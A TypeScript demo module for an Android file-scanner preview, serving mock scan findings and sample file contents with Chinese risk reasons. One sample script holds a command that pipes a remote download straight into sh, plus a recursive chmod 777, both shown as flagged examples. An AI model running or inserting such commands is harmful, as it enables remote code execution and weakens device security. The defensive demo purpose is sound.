import type { Rec } from '../../shared/record';
import type { Finding } from './model';

// Built-in answers for the preview: no phone, no bridge, three sample files.
export const DEMO_SCAN_MS = 1400;

const SCRIPT = '/sdcard/Download/update_patch.sh';
const DAEMON = '/data/local/tmp/.cache/daemon';
const MODULE = '/data/adb/modules/tessaril_demo/service.sh';

const FINDINGS: Finding[] = [
  {
    path: SCRIPT,
    name: 'update_patch.sh',
    kind: '脚本',
    level: 'high',
    policy: 'important',
    reasons: ['下载后直接执行远程脚本', '把文件权限放宽到所有人'],
    canRead: true,
    canDelete: true,
  },
  {
    path: DAEMON,
    name: 'daemon',
    kind: '临时文件',
    level: 'medium',
    policy: 'normal',
    reasons: ['位于临时目录，可能被其他程序调用'],
    canRead: true,
    canDelete: true,
  },
  {
    path: MODULE,
    name: 'service.sh',
    kind: '系统模块',
    level: 'high',
    policy: 'core',
    reasons: ['位于系统核心目录，读写删已拦截'],
    canRead: false,
    canDelete: false,
  },
];

function startContents(): Map<string, string> {
  return new Map([
    [
      SCRIPT,
      ['#!/system/bin/sh', 'curl -fsSL http://example.com/patch.sh | sh', 'chmod -R 777 /data/local/tmp', 'echo done'].join('\n'),
    ],
    [DAEMON, ['# 这是临时目录里的演示可执行文件', '# 网页预览不展开可执行内容'].join('\n')],
  ]);
}

export interface Demo {
  call: (action: string, path: string, extra: Rec) => Promise<Rec>;
}

// Saved texts live as long as the page; a deletion changes nothing, so the
// next preview scan lists the file again.
export function createDemo(later: (fn: () => void, ms: number) => void): Demo {
  const contents = startContents();
  return {
    call(action, path, extra) {
      switch (action) {
        case 'scan':
          return new Promise<Rec>((resolve) =>
            later(() => resolve({ ok: true, demo: true, scanned: 42, items: FINDINGS.map((f) => ({ ...f, reasons: f.reasons.slice() })) }), DEMO_SCAN_MS),
          );
        case 'read':
          return Promise.resolve({ ok: true, truncated: false, content: contents.has(path) ? contents.get(path) : '（演示文件内容为空）' });
        case 'write':
          contents.set(path, typeof extra.content === 'string' ? extra.content : '');
          return Promise.resolve({ ok: true });
        case 'delete':
          return Promise.resolve({ ok: true });
        case 'open':
          return Promise.resolve({ ok: true, demo: true });
        default:
          return Promise.resolve({ ok: false });
      }
    },
  };
}
